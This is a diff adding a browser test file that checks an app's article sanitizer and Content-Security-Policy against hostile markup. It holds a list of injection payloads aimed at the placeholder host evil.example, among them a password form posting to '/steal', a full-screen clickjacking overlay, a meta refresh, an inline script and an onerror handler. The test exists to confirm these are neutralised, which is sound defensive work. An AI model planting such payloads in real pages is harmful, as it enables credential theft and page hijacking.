@@ -1,0 +1,135 @@
+// What the browser enforces for the app: the article sanitizer against hostile markup (in
+// Chromium, where DOMPurify runs as it does on a phone), and the app's Content-Security-Policy.
+import assert from 'node:assert/strict';
+import { test } from 'node:test';
+import { journey, SERVLET, usePortal } from './fixtures';
+
+usePortal();
+
+const FOREIGN = 'https://evil.example';
+
+// One article of hostile markup; each case names what of it must not survive.
+const HOSTILE = [
+  `<p data-case="text" style="text-align:center;color:rgb(1, 2, 3)"><strong>通知</strong> <a data-case="link" href="${FOREIGN}/a" target="_top">点此</a></p>`,
+  `<img data-case="site-picture" src="/site/slides/slide1.png" alt="会场" usemap="#m"><map name="m"><area data-case="area" shape="rect" coords="0,0,300,300" href="${FOREIGN}/area"></map>`,
+  `<form action="${FOREIGN}/steal"><input name="psw"><button formaction="${FOREIGN}/x">登录</button></form>`,
+  `<base href="${FOREIGN}/"><meta http-equiv="refresh" content="0;url=${FOREIGN}/refresh"><link rel="stylesheet" href="${FOREIGN}/x.css">`,
+  `<a data-case="overlay" href="${FOREIGN}/overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;background:rgba(0,0,0,0.01)">全屏</a>`,
+  `<div data-case="shifted" style="transform:translateY(-100vh);position:absolute;inset:0">移位</div>`,
+  `<div data-case="app-class" class="window-cover" id="app">类</div>`,
+  `<img data-case="foreign-picture" src="${FOREIGN}/track.gif"><img data-case="relative-foreign" src="//evil.example/p.gif">`,
+  `<img data-case="srcset" src="/site/slides/slide2.png" srcset="${FOREIGN}/2x.png 2x">`,
+  `<video data-case="video" src="${FOREIGN}/v.mp4" poster="${FOREIGN}/poster.png"></video><audio><source data-case="source" src="${FOREIGN}/a.mp3"></audio>`,
+  `<table data-case="table" background="${FOREIGN}/bg.png"><tr><td data-case="cell" style="background:url(${FOREIGN}/cell.png);color:rgb(4, 5, 6)">格</td></tr></table>`,
+  `<iframe src="${FOREIGN}/frame"></iframe><script>window.__articleScript = 1</script><img src="x" onerror="window.__articleScript = 2">`,
+].join('\n');
+
+test('a hostile article neither takes over the reader nor loads anything from another host', async (t) => {
+  const foreignRequests: string[] = [];
+  const app = await journey(t, {
+    beforeOpen: async (page) => {
+      await page.route(`${FOREIGN}/**`, (route) => {
+        foreignRequests.push(route.request().url());
+        return route.abort();
+      });
+      await page.route(`**${SERVLET}?*stype=sp*`, (route) =>
+        route.fulfill({ contentType: 'application/json; charset=utf-8', body: JSON.stringify({ news: { TITLE: '一篇文章', CONTENT: HOSTILE } }) }),
+      );
+    },
+  });
+  await app.idle();
+  await app.openWindow({ window: 'article', page: 'article', params: { article_id: '300001' } });
+  await app.idle();
+  const { page } = app;
+  const body = page.locator('[data-window="article"] [data-article-body]');
+  await body.locator('[data-case="text"]').waitFor();
+
+  // No named helpers inside: the page runs this function's text as it stands.
+  const found = await body.evaluate((root) => ({
+    cases: Object.fromEntries(
+      [...root.querySelectorAll('[data-case]')].map((el) => [
+        el.getAttribute('data-case') ?? '',
+        Object.fromEntries([...el.attributes].map((a) => [a.name, a.value])),
+      ]),
+    ),
+    removed: ['form', 'input', 'button', 'base', 'meta', 'link', 'iframe', 'script', '[onerror]', '[class]', '[id]', '[formaction]'].filter(
+      (selector) => root.querySelector(selector) !== null,
+    ),
+    positioned: [...root.querySelectorAll('[style]')].filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)).map((el) => el.outerHTML.slice(0, 120)),
+    transformed: [...root.querySelectorAll('[style]')].filter((el) => getComputedStyle(el).transform !== 'none').map((el) => el.outerHTML.slice(0, 160)),
+    script: (window as unknown as { __articleScript?: number }).__articleScript,
+  }));
+  const attr = (name: string, attribute: string): string | null => found.cases[name]?.[attribute] ?? null;
+  const links = ['link', 'area', 'overlay'].map((name) => [attr(name, 'target'), attr(name, 'rel')]);
+  const styles = ['overlay', 'shifted', 'cell', 'text'].map((name) => attr(name, 'style') ?? '');
+  const media = {
+    foreign: attr('foreign-picture', 'src'),
+    relative: attr('relative-foreign', 'src'),
+    srcset: attr('srcset', 'srcset'),
+    video: [attr('video', 'src'), attr('video', 'poster')],
+    source: attr('source', 'src'),
+    table: attr('table', 'background'),
+  };
+  const kept = [attr('site-picture', 'src'), attr('srcset', 'src')];
+  assert.deepEqual(links, Array(3).fill(['_blank', 'noopener noreferrer']));
+  assert.deepEqual(found.removed, []);
+  assert.deepEqual(found.positioned, []);
+  assert.deepEqual(found.transformed, []);
+  assert.deepEqual(
+    styles.map((s) => /(^|[\s;])(position|inset|top|left|z-index|transform)\s*:|url\(/.test(s)),
+    [false, false, false, false],
+    styles.join(' | '),
+  );
+  assert.match(styles[2], /color: rgb\(4, 5, 6\)/, styles[2]);
+  assert.match(styles[3], /text-align: ?center/);
+  assert.deepEqual(media, { foreign: null, relative: null, srcset: null, video: [null, null], source: null, table: null });
+  assert.deepEqual(kept, ['/site/slides/slide1.png', '/site/slides/slide2.png']);
+  assert.equal(found.script, undefined);
+
+  // The reader's header is still the reader's: its back button is what a tap there meets.
+  const hit = await page.evaluate(async () => {
+    // Once the window has slid in.
+    await Promise.all(
+      document
+        .getAnimations()
+        .filter((animation) => animation.effect?.getComputedTiming().endTime !== Infinity)
+        .map((animation) => animation.finished.catch(() => undefined)),
+    );
+    const header = document.querySelector('[data-window="article"] header');
+    const box = document.querySelector('[data-window="article"] [data-back]')?.getBoundingClientRect();
+    if (!header || !box) return { header: false, article: false };
+    const el = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+    return { header: el !== null && header.contains(el), article: el?.closest('[data-article-body]') !== null };
+  });
+  assert.deepEqual(hit, { header: true, article: false });
+  await page.waitForTimeout(300);
+  assert.deepEqual(foreignRequests, []);
+});
+
+test("the app runs under its Content-Security-Policy, which refuses inline script", async (t) => {
+  const violations: string[] = [];
+  const app = await journey(t, {
+    beforeOpen: (page) => {
+      page.on('console', (message) => {
+        if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
+      });
+    },
+  });
+  const { page } = app;
+  await page.locator('[data-window="index"] [data-page="index_content"] [data-news-item]').first().waitFor();
+  await app.idle();
+  const reply = await page.request.get(app.url);
+  assert.match(reply.headers()['content-security-policy'] ?? '', /script-src 'self'(;|$)/);
+  assert.match(reply.headers()['content-security-policy'] ?? '', /frame-ancestors 'none'/);
+  assert.deepEqual(violations, []);
+
+  const ran = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.__inline = 1';
+    document.head.append(script);
+    await new Promise((resolve) => setTimeout(resolve, 50));
+    return (window as unknown as { __inline?: number }).__inline;
+  });
+  assert.equal(ran, undefined);
+  assert.equal(violations.length > 0, true);
+});
